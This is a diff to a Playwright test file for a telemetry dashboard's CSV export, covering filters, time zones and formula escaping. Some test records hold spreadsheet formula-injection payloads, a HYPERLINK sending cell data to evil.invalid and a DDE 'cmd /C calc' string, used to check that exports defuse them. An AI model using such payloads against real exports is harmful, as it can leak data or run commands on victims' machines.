@@ -626,62 +626,22 @@ describe('dashboard page in Chromium', { skip: missing || false, timeout: 180000
     assert.deepEqual(seen.errors, []);
   });
 
-  test('CSV export writes the recent records whatever the table shows', async (t) => {
-    const recent = [
-      record({ nsapp: 'nginx', status: 'failed', os_type: 'debian', os_version: '12', type: 'lxc', method: 'advanced',
-        core_count: 2, ram_size: 2048, disk_size: 8, exit_code: 1, error: 'a,b', pve_version: '8.2.4' }),
-      record({ nsapp: 'docker', status: 'sucess', type: 'vm', core_count: 0, exit_code: 0, error: '' }),
-      record({ nsapp: 'odd,name', status: 'installing', os_version: '1,2' }),
-    ];
-    const { page } = await openDashboard(t, { dashboard: dashboardData({ recent_records: recent }), records: recordsPage([]) });
-    await waitText(page, '#pageInfo', 'Page 1 of 1 (0 total)');
-    await page.locator('#filterApp').fill('zzz');
-
+  test('CSV export asks the service for every record under the table\'s filters', async (t) => {
+    // The listing is a fixture; the export (a download, which interception does not see) is the
+    // real service's, over a store without such records.
+    const { page } = await openDashboard(t, {
+      records: recordsPage([record({ nsapp: 'nginx', status: 'failed' })], { total: 1234 }),
+      address: '/?app=ng%20inx&status=failed&os=debian&random_id=r%261&page=3',
+    });
+    await waitText(page, '#pageInfo', /\(1234 total\)/);
     const [download] = await Promise.all([page.waitForEvent('download'), page.click('#exportBtn')]);
+    // The filters as the table sends them, and no page: every page is in the file.
+    const asked = new URL(download.url());
+    assert.equal(asked.pathname, '/api/records.csv');
+    assert.deepEqual([...asked.searchParams], [['status', 'failed'], ['app', 'ng inx'], ['os', 'debian'], ['random_id', 'r&1']]);
+    // The file the service names.
     assert.equal(download.suggestedFilename(), `telemetry_${new Date().toISOString().slice(0, 10)}.csv`);
-    const csv = fs.readFileSync(await download.path(), 'utf8');
-    assert.equal(csv, [
-      'App,Status,OS Type,OS Version,Type,Method,Cores,RAM (MB),Disk (GB),Exit Code,Error,PVE Version',
-      'nginx,failed,debian,12,lxc,advanced,2,2048,8,1,a;b,8.2.4',
-      'docker,sucess,,,vm,,,,,,,',
-      'odd;name,installing,,1;2,lxc,,,,,,,',
-    ].join('\n'));
-  });
-
-  test('CSV export writes RFC 4180 fields and defuses formulas', async (t) => {
-    const hostile = [
-      record({ nsapp: '=HYPERLINK("http://evil.invalid/?x="&A1,"click")', status: 'failed', os_type: '@SUM(1+1)*cmd|\' /C calc\'!A0',
-        os_version: '+1+1', type: '-2+3', method: '=cmd|\' /C calc\'!A0', core_count: 2, exit_code: 1,
-        error: 'said "no"\r\nthen, a second line', pve_version: '\t8.2' }),
-      record({ nsapp: '\rcr-first', status: 'sucess', os_version: 'a "quoted" value', error: 'line\nfeed', pve_version: 'x=1' }),
-      record({ nsapp: 'plain', status: 'installing', os_version: '12', ram_size: 2048 }),
-    ];
-    const { page } = await openDashboard(t, { dashboard: dashboardData({ recent_records: hostile }), records: recordsPage([]) });
-    await waitText(page, '#pageInfo', 'Page 1 of 1 (0 total)');
-    const [download] = await Promise.all([page.waitForEvent('download'), page.click('#exportBtn')]);
-    const csv = fs.readFileSync(await download.path(), 'utf8');
-
-    const columns = ['nsapp', 'status', 'os_type', 'os_version', 'type', 'method', 'core_count', 'ram_size', 'disk_size',
-      'exit_code', 'error', 'pve_version'];
-    // What a spreadsheet should show: the text itself (commas as semicolons), with an apostrophe
-    // before a leading formula character; numbers unchanged, empty and zero values empty.
-    const shown = (value) => {
-      if (value === undefined || value === null || value === '' || value === 0) return '';
-      const text = String(value).replace(/,/g, ';');
-      return typeof value === 'string' && /^[=+\-@\t\r]/.test(text) ? `'${text}` : text;
-    };
-    const rows = parseCsv(csv);
-    assert.equal(rows.length, 1 + hostile.length, csv);
-    assert.deepEqual(rows[0], ['App', 'Status', 'OS Type', 'OS Version', 'Type', 'Method', 'Cores', 'RAM (MB)', 'Disk (GB)',
-      'Exit Code', 'Error', 'PVE Version']);
-    hostile.forEach((r, i) => assert.deepEqual(rows[i + 1], columns.map((c) => shown(r[c])), `row ${i + 1}`));
-    // Spot checks, independent of the helper above.
-    assert.equal(rows[1][0], `'=HYPERLINK("http://evil.invalid/?x="&A1;"click")`);
-    assert.equal(rows[1][10], 'said "no"\r\nthen; a second line');
-    assert.equal(rows[1][11], "'\t8.2");
-    assert.equal(rows[2][0], "'\rcr-first");
-    assert.equal(rows[2][11], 'x=1');
-    assert.ok(!csv.endsWith('\n'));
+    assert.ok(fs.readFileSync(await download.path(), 'utf8').startsWith('App,Status,'));
   });
 
   test('CSV export without records only says so', async (t) => {
@@ -807,13 +767,63 @@ describe('dashboard page in Chromium', { skip: missing || false, timeout: 180000
     assert.deepEqual(errors, []);
   });
 
+  test('end to end: the export holds hostile texts as plain cells', async (t) => {
+    const ownStore = await startPocketBase();
+    t.after(() => ownStore.stop());
+    const service = await startService(ownStore, { TZ: 'UTC' });
+    t.after(() => stopProcess(service.process));
+    const now = Date.now();
+    const hostile = [
+      { nsapp: '=HYPERLINK("http://evil.invalid/?x="&A1,"click")', status: 'failed', os_type: '@SUM(1+1)*cmd|\' /C calc\'!A0',
+        os_version: '+1+1', type: '-2+3', method: '=cmd|\' /C calc\'!A0', core_count: 2, exit_code: 1,
+        error: 'said "no"\r\nthen, a second line', pve_version: '\t8.2' },
+      { nsapp: '\rcr-first', status: 'sucess', type: 'lxc', os_version: 'a "quoted" value', error: 'line\nfeed', pve_version: 'x=1' },
+      { nsapp: 'plain', status: 'installing', type: 'vm', os_version: '12', ram_size: 2048 },
+    ].map((r, i) => ({ random_id: `hostile-${i}`, created: new Date(now - i * 60000).toISOString().replace('T', ' '), ...r }));
+    assert.deepEqual(await ownStore.seed(hostile), { written: hostile.length });
+
+    const context = await browser.newContext({ locale: 'en-US', acceptDownloads: true });
+    t.after(() => context.close());
+    const page = await context.newPage();
+    await page.goto(`${service.url}/`);
+    await waitText(page, '#pageInfo', 'Page 1 of 1 (3 total)');
+    const [download] = await Promise.all([page.waitForEvent('download'), page.click('#exportBtn')]);
+    assert.equal(download.suggestedFilename(), `telemetry_${new Date().toISOString().slice(0, 10)}.csv`);
+    const csv = fs.readFileSync(await download.path(), 'utf8');
+
+    const columns = ['nsapp', 'status', 'os_type', 'os_version', 'type', 'method', 'core_count', 'ram_size', 'disk_size',
+      'exit_code', 'error', 'pve_version'];
+    // What a spreadsheet should show: the text itself (commas as semicolons), with an apostrophe
+    // before a leading formula character; numbers unchanged, empty and zero values empty; then
+    // the creation time in the service's zone (UTC here).
+    const shown = (value) => {
+      if (value === undefined || value === null || value === '' || value === 0) return '';
+      const text = String(value).replace(/,/g, ';');
+      return typeof value === 'string' && /^[=+\-@\t\r]/.test(text) ? `'${text}` : text;
+    };
+    const rows = parseCsv(csv);
+    assert.equal(rows.length, 1 + hostile.length, csv);
+    assert.deepEqual(rows[0], ['App', 'Status', 'OS Type', 'OS Version', 'Type', 'Method', 'Cores', 'RAM (MB)', 'Disk (GB)',
+      'Exit Code', 'Error', 'PVE Version', 'Created']);
+    hostile.forEach((r, i) => assert.deepEqual(rows[i + 1], [...columns.map((c) => shown(r[c])), `${r.created.slice(0, 19)}+00:00`],
+      `row ${i + 1}`));
+    // Spot checks, independent of the helper above.
+    assert.equal(rows[1][0], `'=HYPERLINK("http://evil.invalid/?x="&A1;"click")`);
+    assert.equal(rows[1][10], 'said "no"\r\nthen; a second line');
+    assert.equal(rows[1][11], "'\t8.2");
+    assert.equal(rows[2][0], "'\rcr-first");
+    assert.equal(rows[2][11], 'x=1');
+    assert.ok(!csv.endsWith('\n'));
+  });
+
   test('end to end: an operator reads a store of more than 500 records', async (t) => {
     // A store of its own, so that the counts are this test's alone.
     const bigStore = await startPocketBase();
     t.after(() => bigStore.stop());
     // A cap below the store's size and one read of the whole window (no day tallies), so that
     // the statistics may cover only the newest records.
-    const service = await startService(bigStore, { STATS_MAX_RECORDS: '500', STATS_DAY_TALLIES: 'false' });
+    const zone = 'America/Havana';
+    const service = await startService(bigStore, { STATS_MAX_RECORDS: '500', STATS_DAY_TALLIES: 'false', TZ: zone });
     t.after(() => stopProcess(service.process));
 
     // Newest first, one minute apart; every status and several operating systems.
@@ -838,7 +848,7 @@ describe('dashboard page in Chromium', { skip: missing || false, timeout: 180000
     const window = seeded.slice(0, counted);
     const countOf = (records, status) => records.filter((r) => r.status === status).length;
 
-    const context = await browser.newContext({ locale: 'en-US', viewport: { width: 1400, height: 1000 } });
+    const context = await browser.newContext({ locale: 'en-US', viewport: { width: 1400, height: 1000 }, acceptDownloads: true });
     t.after(() => context.close());
     const page = await context.newPage();
     const errors = [];
@@ -857,10 +867,19 @@ describe('dashboard page in Chromium', { skip: missing || false, timeout: 180000
     if (cut) assert.equal(await page.textContent('#statisticsCut'), `newest ${number(counted)} of ${number(seeded.length)}`);
     else assert.equal(await page.isVisible('#statisticsCut'), false);
 
-    // The time column shows the newest record's time as stored.
+    // The time column shows the newest record's time in the service's zone, where its days are counted.
+    const inZone = (created, withOffset = false) => {
+      const parts = Object.fromEntries(new Intl.DateTimeFormat('en-US', {
+        timeZone: zone, year: 'numeric', month: '2-digit', day: '2-digit', hour: '2-digit', minute: '2-digit', second: '2-digit',
+        hourCycle: 'h23', timeZoneName: 'longOffset',
+      }).formatToParts(new Date(created.replace(' ', 'T'))).map((p) => [p.type, p.value]));
+      const local = `${parts.year}-${parts.month}-${parts.day} ${parts.hour}:${parts.minute}:${parts.second}`;
+      return withOffset ? local + parts.timeZoneName.replace('GMT', '') : local;
+    };
     const rows = await tableRows(page);
     assert.equal(rows.length, 50);
-    assert.equal(rows[0][0], `${seeded[0].created.slice(0, 19)} UTC`);
+    assert.equal(rows[0][0], inZone(seeded[0].created));
+    assert.notEqual(rows[0][0], seeded[0].created.slice(0, 19), 'not the UTC text');
     assert.equal(rows[0][1], seeded[0].nsapp);
 
     // A click on the biggest bar of the top applications lists that application's records.
@@ -901,7 +920,23 @@ describe('dashboard page in Chromium', { skip: missing || false, timeout: 180000
     await page.locator('#searchId').fill(wanted.random_id);
     await waitText(page, '#pageInfo', 'Page 1 of 1 (1 total)');
     const [found] = await tableRows(page);
-    assert.deepEqual([found[0], found[1], found[3]], [`${wanted.created.slice(0, 19)} UTC`, wanted.nsapp, `${wanted.os_type} 1`]);
+    assert.deepEqual([found[0], found[1], found[3]], [inZone(wanted.created), wanted.nsapp, `${wanted.os_type} 1`]);
+
+    // The export holds every record the table lists under its filters, all pages of them, in its order.
+    const exported = async () => {
+      const [download] = await Promise.all([page.waitForEvent('download'), page.click('#exportBtn')]);
+      return parseCsv(fs.readFileSync(await download.path(), 'utf8'));
+    };
+    const asRow = (r) => [r.nsapp, r.status, r.os_type, inZone(r.created, true)];
+    const picked = (csvRows) => csvRows.slice(1).map((row) => [row[0], row[1], row[2], row[12]]);
+    await page.locator('#searchId').fill('');
+    await waitText(page, '#pageInfo', `Page 1 of ${pagesOf(seeded.length)} (${seeded.length} total)`);
+    assert.deepEqual(picked(await exported()), seeded.map(asRow));
+    await page.selectOption('#filterOs', 'ubuntu');
+    await page.selectOption('#filterStatus', 'failed');
+    const listed = seeded.filter((r) => r.os_type === 'ubuntu' && r.status === 'failed');
+    await waitText(page, '#pageInfo', `Page 1 of ${pagesOf(listed.length)} (${listed.length} total)`);
+    assert.deepEqual(picked(await exported()), listed.map(asRow));
 
     // On a phone the page itself never scrolls sideways.
     // (Turned from a wide window: the charts drawn at full width must shrink with it.)
